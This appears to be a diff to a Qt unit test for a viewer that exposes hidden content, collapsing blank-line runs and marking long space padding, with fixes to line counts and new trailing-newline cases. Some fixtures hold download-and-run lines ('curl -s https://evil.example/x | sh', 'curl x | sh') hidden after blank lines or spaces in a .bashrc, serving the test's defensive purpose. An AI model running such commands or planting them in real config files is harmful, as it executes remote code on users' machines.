@@ -92,13 +92,16 @@ private Q_SLOTS:
         // A .bashrc whose end was a download piped to the shell.
         QTest::newRow("bashrc ends in curl | sh")
             << QStringLiteral("alias ll='ls -l'") + blankLines(60) + QStringLiteral("curl -s https://evil.example/x | sh\n")
-            << "alias ll='ls -l'\n⋯ 59 blank lines ⋯\ncurl -s https://evil.example/x | sh\n" << 62 << 0 << 1;
+            << "alias ll='ls -l'\n⋯ 59 blank lines ⋯\ncurl -s https://evil.example/x | sh\n" << 61 << 0 << 1;
         QTest::newRow("bashrc padded to the right")
             << QStringLiteral("alias ll='ls -l'") + QString(300, QLatin1Char(' ')) + QStringLiteral("; curl x | sh")
             << "alias ll='ls -l'⟨300 spaces⟩; curl x | sh" << 1 << 0 << 1;
         QTest::newRow("blank lines of spaces count as blank")
             << QStringLiteral("a\n   \n \n\t\nb") << "a\n   \n \n⇥\nb" << 5 << 0 << 1;
         QTest::newRow("three blank lines collapse") << "a\n\n\n\nb" << "a\n⋯ 3 blank lines ⋯\nb" << 5 << 0 << 1;
+        // A file's last line ends in a line feed; it opens no third line.
+        QTest::newRow("two lines ending in a newline") << "first\nsecond\n" << "first\nsecond\n" << 2 << 0 << 0;
+        QTest::newRow("a lone line feed") << "\n" << "\n" << 1 << 0 << 0;
         QTest::newRow("two blank lines stay") << "a\n\n\nb" << "a\n\n\nb" << 4 << 0 << 0;
         QTest::newRow("sixteen spaces stay") << QStringLiteral("a") + QString(16, ' ') + QStringLiteral("b")
                                              << QStringLiteral("a") + QString(16, ' ') + QStringLiteral("b") << 1 << 0
